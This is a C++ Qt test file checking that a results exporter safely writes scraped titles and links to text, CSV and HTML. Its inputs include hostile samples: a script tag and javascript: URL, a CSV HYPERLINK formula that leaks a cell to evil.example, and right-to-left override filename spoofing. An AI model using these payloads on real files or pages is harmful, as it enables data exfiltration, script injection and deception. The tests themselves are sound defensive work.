#include "core/files/codepage.h"
#include "core/files/results.h"

#include <QFile>
#include <QTemporaryDir>
#include <QTest>

using namespace lumitra;

namespace {

QList<ResultEntry> sample()
{
    return {
        {QStringLiteral("投票评选"), QStringLiteral("http://a.example/t1"), QStringLiteral("http://a.example/list1"), 1},
        {QStringLiteral("a|b"), QStringLiteral("http://a.example/t2"), QStringLiteral("http://a.example/list1"), 1},
        {QStringLiteral("two\nlines, \"quoted\""), QStringLiteral("http://a.example/t3"), QStringLiteral("http://a.example/list2"), 2},
        {QStringLiteral("<script>alert(1)</script>"), QStringLiteral("javascript:alert(1)"), QStringLiteral("http://a.example/list2"), 2},
    };
}

} // namespace

class TestResults : public QObject
{
    Q_OBJECT
private Q_SLOTS:
    void formatByExtension_data()
    {
        QTest::addColumn<QString>("path");
        QTest::addColumn<int>("format");
        QTest::newRow("txt") << "/x/r.txt" << int(ResultFormat::Text);
        QTest::newRow("no extension") << "/x/r" << int(ResultFormat::Text);
        QTest::newRow("csv") << "/x/r.CSV" << int(ResultFormat::Csv);
        QTest::newRow("html") << "/x/r.html" << int(ResultFormat::Html);
        QTest::newRow("htm") << "/x/r.htm" << int(ResultFormat::Html);
    }
    void formatByExtension()
    {
        QFETCH(QString, path);
        QFETCH(int, format);
        QCOMPARE(int(resultFormatForPath(path)), format);
    }

    void textBytes()
    {
        QCOMPARE(resultBytes(sample(), ResultFormat::Text),
                 QByteArray("\xcd\xb6\xc6\xb1\xc6\xc0\xd1\xa1|http://a.example/t1\r\n"
                            "a|b|http://a.example/t2\r\n"
                            "two lines, \"quoted\"|http://a.example/t3\r\n"
                            "<script>alert(1)</script>|javascript:alert(1)\r\n"));
    }

    void csvBytes()
    {
        QCOMPARE(resultBytes(sample(), ResultFormat::Csv),
                 QByteArray("\xEF\xBB\xBF") + QStringLiteral(
                     "标题,网址,所在页面,列表行号\r\n"
                     "投票评选,http://a.example/t1,http://a.example/list1,1\r\n"
                     "a|b,http://a.example/t2,http://a.example/list1,1\r\n"
                     "\"two\nlines, \"\"quoted\"\"\",http://a.example/t3,http://a.example/list2,2\r\n"
                     "<script>alert(1)</script>,javascript:alert(1),http://a.example/list2,2\r\n").toUtf8());
    }

    void htmlIsEscapedAndLinksOnlyWebAddresses()
    {
        const QString html = QString::fromUtf8(resultBytes(sample(), ResultFormat::Html));
        QVERIFY(html.contains(QStringLiteral("<td>投票评选</td><td><a href=\"http://a.example/t1\">http://a.example/t1</a></td>")));
        QVERIFY(html.contains(QStringLiteral("&lt;script&gt;alert(1)&lt;/script&gt;")));
        QVERIFY(!html.contains(QStringLiteral("<script>")));
        QVERIFY(!html.contains(QStringLiteral("href=\"javascript:")));
        QVERIFY(html.contains(QStringLiteral("<td>javascript:alert(1)</td>")));
        QVERIFY(html.contains(QStringLiteral("two\nlines, &quot;quoted&quot;")));
        QCOMPARE(html.count(QStringLiteral("<tr>")), 5);
    }

    void utf8TextHoldsTheSameLines()
    {
        QCOMPARE(QString::fromUtf8(resultBytes(sample(), ResultFormat::Utf8Text)),
                 fromCp936(resultBytes(sample(), ResultFormat::Text)));
        QVERIFY(!resultBytes(sample(), ResultFormat::Utf8Text).startsWith("\xEF\xBB\xBF"));
    }

    // A cell a spreadsheet would evaluate is written as text; the .txt keeps the exact line.
    void csvCellsCannotRunAsFormulas_data()
    {
        QTest::addColumn<QString>("title");
        QTest::addColumn<QString>("cell");
        QTest::newRow("equals") << "=HYPERLINK(\"http://evil.example/?\"&A1,\"x\")" << "\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A1,\"\"x\"\")\"";
        QTest::newRow("plus") << "+1+1" << "'+1+1";
        QTest::newRow("minus") << "-2+3" << "'-2+3";
        QTest::newRow("at") << "@SUM(A1)" << "'@SUM(A1)";
        QTest::newRow("tab") << "\t=1" << QStringLiteral("\uFFFD=1"); // a tab is a control character
        QTest::newRow("CR") << "\r=1" << "\"'\r=1\"";
        QTest::newRow("inside is harmless") << "a=b" << "a=b";
        QTest::newRow("Chinese") << QStringLiteral("投票=1") << QStringLiteral("投票=1");
    }
    void csvCellsCannotRunAsFormulas()
    {
        QFETCH(QString, title);
        QFETCH(QString, cell);
        const ResultEntry entry{title, QStringLiteral("http://a/t"), QStringLiteral("http://a/l"), 1};
        const QString csv = QString::fromUtf8(resultEntryBytes(entry, ResultFormat::Csv));
        QCOMPARE(csv, cell + QStringLiteral(",http://a/t,http://a/l,1\r\n"));
        QVERIFY(fromCp936(resultEntryBytes(entry, ResultFormat::Text)).startsWith(
            title.startsWith(QLatin1Char('\t')) ? QStringLiteral("\uFFFD=1|") : QString(title).replace(QLatin1Char('\r'), QLatin1Char(' ')) + QLatin1Char('|')));
    }

    void hostileTitlesStayHarmless()
    {
        const ResultEntry nul{QStringLiteral("a") + QChar(0) + QStringLiteral("b\x1b[31m"), QStringLiteral("http://a/t"), {}, 1};
        QCOMPARE(resultEntryBytes(nul, ResultFormat::Text), toCp936(QStringLiteral("a\uFFFDb\uFFFD[31m|http://a/t\r\n")));
        QVERIFY(!resultEntryBytes(nul, ResultFormat::Csv).contains('\0'));
        QVERIFY(!resultEntryBytes(nul, ResultFormat::Html).contains('\x1b'));
        // In the list, a right-to-left override cannot reorder what follows it.
        QCOMPARE(visibleText(QStringLiteral("gpj.\u202Eexe|http://a/\u2066x\u2069")),
                 QStringLiteral("gpj.\uFFFDexe|http://a/\uFFFDx\uFFFD"));
        QCOMPARE(visibleText(QStringLiteral("普通标题|http://a/")), QStringLiteral("普通标题|http://a/"));
        // Nor in any saved format.
        const ResultEntry rtl{QStringLiteral("gpj.\u202Eexe \u200F\u2067x"), QStringLiteral("http://a/\u202At"), {}, 1};
        for (const ResultFormat format : {ResultFormat::Text, ResultFormat::Utf8Text, ResultFormat::Csv, ResultFormat::Html}) {
            const QString saved = format == ResultFormat::Text ? fromCp936(resultEntryBytes(rtl, format))
                                                               : QString::fromUtf8(resultEntryBytes(rtl, format));
            QVERIFY2(saved.contains(QStringLiteral("gpj.\uFFFDexe \uFFFD\uFFFDx")), qPrintable(saved));
            QVERIFY2(saved.contains(QStringLiteral("http://a/\uFFFDt")), qPrintable(saved));
        }
    }

    void saveWritesTheChosenFormat()
    {
        QTemporaryDir dir;
        const QString path = dir.filePath(QStringLiteral("r.csv"));
        saveResults(path, sample());
        QFile f(path);
        QVERIFY(f.open(QIODevice::ReadOnly));
        QCOMPARE(f.readAll(), resultBytes(sample(), ResultFormat::Csv));
    }
};

QTEST_APPLESS_MAIN(TestResults)
#include "tst_results.moc"
